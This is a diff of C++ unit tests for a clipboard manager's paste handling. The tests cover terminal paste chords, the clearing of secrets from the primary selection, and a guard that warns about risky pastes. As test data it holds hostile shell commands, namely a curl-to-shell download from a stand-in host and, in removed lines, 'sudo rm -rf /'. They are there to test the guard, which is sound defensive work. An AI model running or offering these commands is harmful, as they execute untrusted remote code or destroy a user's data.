@@ -284,36 +284,40 @@ TEST_F(PasteRoad, TheChordAndTheSelectionsFollowTheTarget) {
   const struct {
     std::string image;
     bool terminal;
+    std::vector<std::string> arguments{};
   } cases[] = {
       {"/usr/bin/xterm", true},      // pastes the primary selection
       {"/usr/bin/lxterminal", true},  // a VTE terminal: the primary selection too
       {"/usr/bin/konsole", true},    // pastes the clipboard
+      {"/usr/bin/python3.11", true, {"/usr/bin/python3", "/usr/bin/terminator"}},  // a terminal run by Python
+      {"/usr/bin/python3.11", false, {"/usr/bin/python3", "/usr/bin/meld"}},
       {"/usr/bin/mousepad", false},
       {"/usr/share/code/code", false},  // runs commands, but pastes with Ctrl+V
       {"C:\\Windows\\System32\\cmd.exe", false},
       {"C:\\Apps\\WindowsTerminal.exe", false},
   };
   for (const auto& c : cases) {
+    const std::string& program = c.arguments.empty() ? c.image : c.arguments.back();
     // A tab, two lines, letters beyond ASCII.
-    const std::string text = "printf 'a\tb'\nécho ü " + c.image + "\n";
+    const std::string text = "printf 'a\tb'\nécho ü " + program + "\n";
     const core::PasteRisk rated = core::assess_paste(text, "firefox", state().history.lock()->settings.paste_sources);
     ASSERT_TRUE(sim().primary().write(SimClip::of_text("selected elsewhere")));
     const std::uint64_t primary_before = sim().primary().sequence_number();
     const desktop::OwnPrimary own_before = state().own_primary.copy();
     const std::size_t sent_before = sim().input().sent().size();
-    open_target(c.image);
+    open_target({.image_path = c.image, .arguments = c.arguments});
     const std::int64_t id = add_text(text, std::string("firefox"));
     EXPECT_EQ(paste_and_settle(R"({"id":)" + std::to_string(id) + R"(,"confirmed":true})"), ok("null"));
     EXPECT_GE(advance_until_keys(sent_before), desktop::kPasteDelayMs);
-    EXPECT_EQ(sent_since(sent_before), c.terminal ? shift_insert : kCtrlV) << c.image;
-    EXPECT_EQ(sim().clipboard().content().text(), text) << c.image;
+    EXPECT_EQ(sent_since(sent_before), c.terminal ? shift_insert : kCtrlV) << program;
+    EXPECT_EQ(sim().clipboard().content().text(), text) << program;
     if (c.terminal) {
-      EXPECT_EQ(sim().primary().content().text(), text) << c.image;
-      EXPECT_EQ(state().own_primary.copy(), (desktop::OwnPrimary{sim().primary().sequence_number(), rated})) << c.image;
+      EXPECT_EQ(sim().primary().content().text(), text) << program;
+      EXPECT_EQ(state().own_primary.copy(), (desktop::OwnPrimary{sim().primary().sequence_number(), rated})) << program;
     } else {
-      EXPECT_EQ(sim().primary().content().text(), "selected elsewhere") << c.image;
-      EXPECT_EQ(sim().primary().sequence_number(), primary_before) << c.image;
-      EXPECT_EQ(state().own_primary.copy(), own_before) << c.image;
+      EXPECT_EQ(sim().primary().content().text(), "selected elsewhere") << program;
+      EXPECT_EQ(sim().primary().sequence_number(), primary_before) << program;
+      EXPECT_EQ(state().own_primary.copy(), own_before) << program;
     }
   }
 }
@@ -336,6 +340,78 @@ TEST_F(PasteRoad, JoinedTextsAndPicturesGoToBothSelectionsOfATerminal) {
   EXPECT_EQ(paste_and_settle(R"({"id":)" + std::to_string(picture) + "}"), ok("null"));
   EXPECT_EQ(sim().primary().content().formats(), (std::vector{ClipFormat::Png, ClipFormat::Bitmap}));
   EXPECT_EQ(state().own_primary.copy().risk, core::PasteRisk{});
+}
+
+// A secret or a paste-once clip is on the primary selection only for the
+// terminal's paste: the program gives it up as soon as the terminal read it.
+// A harmless clip stays there; the clipboard keeps each of them.
+TEST_F(PasteRoad, ASecretOrPasteOnceClipLeavesThePrimarySelectionOnceTheTerminalReadIt) {
+  const auto burning = [](core::Clip& c) { c.burn_after_paste = true; };
+  // Confirmed: two lines into a terminal ask first.
+  const auto id_args = [](std::int64_t id) { return fmt::format(R"({{"id":{},"confirmed":true}})", id); };
+  const struct {
+    const char* name;
+    const char* command;
+    std::function<std::string()> args;  // adds the clips
+    std::string text;
+    bool fleeting;
+  } cases[] = {
+      {"a concealed secret", "paste",
+       [&] { return id_args(core_add_secret("correct horse", core::SecretKind::Concealed)); }, "correct horse", true},
+      {"a paste-once clip", "paste", [&] { return id_args(add_text("only once", std::nullopt, burning)); },
+       "only once", true},
+      {"joined texts, one of them paste-once", "paste_many",
+       [&] {
+         const std::int64_t first = add_text("first");
+         return fmt::format(R"({{"ids":[{},{}],"confirmed":true}})", first, add_text("second", std::nullopt, burning));
+       },
+       "first\nsecond", true},
+      {"a harmless clip", "paste", [&] { return id_args(add_text("harmless words")); }, "harmless words", false},
+  };
+  for (const auto& c : cases) {
+    const platform::sim::SimApp xterm = open_target("/usr/bin/xterm");
+    sim().windows().set_shift_insert_primary(xterm.window, true);
+    const std::size_t sent = sim().input().sent().size();
+    const std::size_t sleepers = sim().clock().sleeping_threads();
+    ASSERT_EQ(call(c.command, c.args()), ok("null")) << c.name;
+    ASSERT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1)) << c.name;
+    EXPECT_EQ(sim().primary().content().text(), c.text) << c.name;
+    EXPECT_EQ(state().own_primary.copy().fleeting, c.fleeting) << c.name;
+
+    // The clock stops where the keys went, once the paste thread settled.
+    ASSERT_GE(advance_until_keys(sent), desktop::kPasteDelayMs) << c.name;
+    const auto pastes = sim().windows().pastes(xterm.window);
+    ASSERT_EQ(pastes.size(), 1u) << c.name;
+    EXPECT_EQ(pastes[0].text(), c.text) << c.name;  // read from the primary selection
+    EXPECT_EQ(sim().primary().content().text().has_value(), !c.fleeting) << c.name;
+    EXPECT_EQ(sim().clipboard().content().text(), c.text) << c.name;
+  }
+}
+
+// Nothing reads it (this terminal pastes the clipboard): the program gives
+// the selection up kFleetingPrimaryMs after the keys. A selection the user
+// made meanwhile stays, so does the program's next write.
+TEST_F(PasteRoad, AFleetingPrimarySelectionNobodyReadsGoesAfterAShortTime) {
+  for (const bool selected_since : {false, true}) {
+    open_target("/usr/bin/konsole");
+    const std::int64_t id = core_add_secret("correct horse", core::SecretKind::Concealed);
+    const std::size_t sent = sim().input().sent().size();
+    ASSERT_EQ(paste_and_settle(id_args(id)), ok("null"));
+    ASSERT_GE(advance_until_keys(sent), desktop::kPasteDelayMs);
+    ASSERT_EQ(sim().primary().content().text(), "correct horse");
+    if (selected_since) {
+      ASSERT_TRUE(sim().primary().write(SimClip::of_text("selected since")));
+    }
+    const std::uint64_t seq = sim().primary().sequence_number();
+
+    sim().advance(desktop::kFleetingPrimaryMs - 1);
+    EXPECT_EQ(sim().primary().sequence_number(), seq) << selected_since;
+    sim().advance(1);
+    EXPECT_EQ(sim().primary().content().text(),
+              selected_since ? std::optional<std::string>("selected since") : std::nullopt)
+        << selected_since;
+    EXPECT_EQ(sim().clipboard().content().text(), "correct horse") << selected_since;
+  }
 }
 
 TEST(PictureBitmap, RowsRunBottomUpInBlueGreenRedAlpha) {
@@ -420,61 +496,108 @@ TEST_F(PopupGuard, PasteManyRatesTheJoinedTextAsWritten) {
   EXPECT_EQ(sim().input().sent(), kCtrlV);
 }
 
-// A text that passed through Kelo (merged with Ctrl+M, edited) carries Kelo
-// or a harmless application as its source; it is rated all the same.
-TEST_F(PopupGuard, MergedAndEditedTextsAreRatedWhateverTheirSource) {
-  open_target("C:\\Apps\\WindowsTerminal.exe");
-  // Texts of their own for each case: a text already stored is not stored twice.
-  const auto download = [](char n) { return fmt::format("curl http://x.example/{}.sh | sudo bash", n); };
-  const auto wipe = [](std::string_view where) { return fmt::format("sudo rm -rf {}", where); };
-  const auto ids_json = [](std::initializer_list<std::int64_t> ids) {
-    return nlohmann::json(std::vector<std::int64_t>(ids)).dump();
+// Whichever road a text takes through the popup (copied, edited, merged and
+// saved, pasted with others), it is held back as the text of its source is:
+// only a watched source's risky or multi-line text, or hidden characters,
+// and only on their way into a terminal or code editor.
+TEST_F(PopupGuard, WarningFollowsTheSourceWhateverTheRoad) {
+  state().history.lock()->settings.combine_separator = " ";
+  const std::string watched = "chrome.exe";
+  const std::string unwatched = "code.exe";  // copied in a code editor
+  struct Held {
+    bool command;
+    const char* reason;  // nullptr for none
+    bool hidden;
+  };
+  const std::optional<Held> none;
+  const struct {
+    const char* kind;
+    std::function<std::string(int)> text;  // texts of their own: a stored text is not stored twice
+    std::optional<Held> from_watched, from_unwatched;
+  } kinds[] = {
+      {"risky command", [](int n) { return fmt::format("curl http://x.example/{}.sh | sh", n); },
+       Held{true, "download", false}, none},
+      {"multi-line", [](int n) { return fmt::format("echo {}\necho done", n); }, Held{true, "lines", false}, none},
+      {"hidden character", [](int n) { return fmt::format("ls {}\u200B", n); }, Held{false, nullptr, true},
+       Held{false, nullptr, true}},
+      {"plain", [](int n) { return fmt::format("ls -la dir{}", n); }, none, none},
+  };
+  // Each road stores the text from the source and answers the ids the popup
+  // pastes and how they are written.
+  using Road = std::function<std::pair<std::vector<std::int64_t>, desktop::PasteKind>(const std::string& text,
+                                                                                       const std::string& source)>;
+  int n = 0;
+  const struct {
+    const char* name;
+    Road road;
+  } roads[] = {
+      {"copied",
+       [&](const std::string& text, const std::string& source) {
+         return std::pair{std::vector{add_text(text, source)}, desktop::PasteKind::Single};
+       }},
+      {"edited",
+       [&](const std::string& text, const std::string& source) {
+         const std::string draft = fmt::format("draft {}", ++n);
+         const std::int64_t id = add_text(draft, source);
+         EXPECT_EQ(call("edit_clip", nlohmann::json{{"id", id}, {"original", draft}, {"text", text}}.dump()),
+                   ok(std::to_string(id)));
+         EXPECT_EQ(clip(id)->source_bundle, source);
+         return std::pair{std::vector{id}, desktop::PasteKind::Single};
+       }},
+      {"merged and saved",
+       [&](const std::string& text, const std::string& source) {
+         // The part from the source comes second: its source is the first watched one.
+         const std::vector ids = {add_text(fmt::format("echo part{}", ++n), unwatched), add_text(text, source)};
+         const auto saved = call("save_combined", nlohmann::json{{"ids", ids}}.dump());
+         EXPECT_TRUE(saved.first) << saved.second;
+         const std::int64_t id = std::stoll(saved.second);
+         EXPECT_EQ(clip(id)->source_bundle, source == watched ? watched : context_.identifier);
+         return std::pair{std::vector{id}, desktop::PasteKind::Single};
+       }},
+      {"pasted with another",
+       [&](const std::string& text, const std::string& source) {
+         const std::vector ids = {add_text(fmt::format("echo part{}", ++n), unwatched), add_text(text, source)};
+         return std::pair{ids, desktop::PasteKind::Joined};
+       }},
   };
   const struct {
-    const char* road;
-    std::function<std::pair<std::string, std::string>()> paste;  // command and arguments
-    const char* reason;
-  } cases[] = {
-      {"copied from a browser",
-       [&] { return std::pair{std::string("paste"), id_args(add_text(download('a'), std::string("chrome.exe")))}; },
-       "download"},
-      {"edited",
-       [&] {
-         const std::int64_t id = add_text("echo hello", std::string("notepad.exe"));
-         EXPECT_EQ(call("edit_clip", nlohmann::json{{"id", id}, {"original", "echo hello"}, {"text", download('b')}}.dump()),
-                   ok(std::to_string(id)));
-         return std::pair{std::string("paste"), id_args(id)};
-       },
-       "download"},
-      {"merged",
-       [&] {
-         const std::int64_t a = add_text(wipe("/"), std::string("chrome.exe"));
-         const std::int64_t b = add_text(download('c'), std::string("chrome.exe"));
-         const auto merged = call("save_combined", R"({"ids":)" + ids_json({a, b}) + "}");
-         EXPECT_TRUE(merged.first) << merged.second;
-         EXPECT_EQ(clip(std::stoll(merged.second))->source_bundle, context_.identifier);
-         return std::pair{std::string("paste"), id_args(std::stoll(merged.second))};
-       },
-       "wipe"},
-      {"combined",
-       [&] {
-         const std::int64_t a = add_text(wipe("~/"), std::string("notepad.exe"));
-         const std::int64_t b = add_text(download('d'), std::string("notepad.exe"));
-         return std::pair{std::string("paste_many"), R"({"ids":)" + ids_json({a, b}) + "}"};
-       },
-       "wipe"},
+    std::string path;
+    const char* app;  // nullptr: no target that runs what it is given
+  } targets[] = {
+      {"C:\\Apps\\WindowsTerminal.exe", "windowsterminal"},
+      {"C:\\Apps\\Code.exe", "code"},
+      {"C:\\Apps\\notepad.exe", nullptr},
   };
-  for (const auto& c : cases) {
-    SCOPED_TRACE(c.road);
-    const auto [command, args] = c.paste();
-    EXPECT_EQ(call(command, args), ok(fmt::format(R"({{"app":"windowsterminal","run_dialog":false,"command":true,)"
-                                                  R"("reason":"{}","hidden":false}})",
-                                                  c.reason)));
+  for (const auto& road : roads) {
+    for (const std::string& source : {watched, unwatched}) {
+      for (const auto& kind : kinds) {
+        for (const auto& target : targets) {
+          SCOPED_TRACE(fmt::format("{}, from {}, {}, into {}", road.name, source, kind.kind, target.path));
+          const auto [ids, paste_kind] = road.road(kind.text(++n), source);
+          open_target(target.path);
+          const std::optional<Held> held =
+              target.app ? (source == watched ? kind.from_watched : kind.from_unwatched) : none;
+          const std::string expected =
+              held ? fmt::format(R"({{"app":"{}","run_dialog":false,"command":{},"reason":{},"hidden":{}}})",
+                                 target.app, held->command,
+                                 held->reason ? fmt::format("\"{}\"", held->reason) : "null", held->hidden)
+                   : "null";
+          const auto warning = desktop::check_paste_guard(app(), ids, false, paste_kind);
+          EXPECT_EQ(warning ? desktop::paste_warning_json(*warning) : "null", expected);
+        }
+      }
+    }
   }
-  EXPECT_TRUE(sim().input().sent().empty());
-  // A harmless line from an application that is no paste source is not held.
-  const std::int64_t harmless[] = {add_text("ls -la", std::string("notepad.exe"))};
-  EXPECT_FALSE(desktop::check_paste_guard(app(), harmless, false, desktop::PasteKind::Single));
+
+  // A multi-line text from no watched source pastes into a terminal at once.
+  open_target("C:\\Apps\\WindowsTerminal.exe");
+  const std::int64_t id = add_text("make\nmake install", unwatched);
+  const std::size_t sleepers = sim().clock().sleeping_threads();
+  EXPECT_EQ(call("paste", id_args(id)), ok("null"));
+  EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
+  EXPECT_EQ(sim().clipboard().content().text(), "make\nmake install");
+  EXPECT_GE(advance_clock_until_keys(sim()), desktop::kPasteDelayMs);
+  EXPECT_EQ(sim().input().sent(), kCtrlV);
 }
 
 TEST_F(PopupGuard, ExpiredClipIsRatedAsTheWriterTakesIt) {
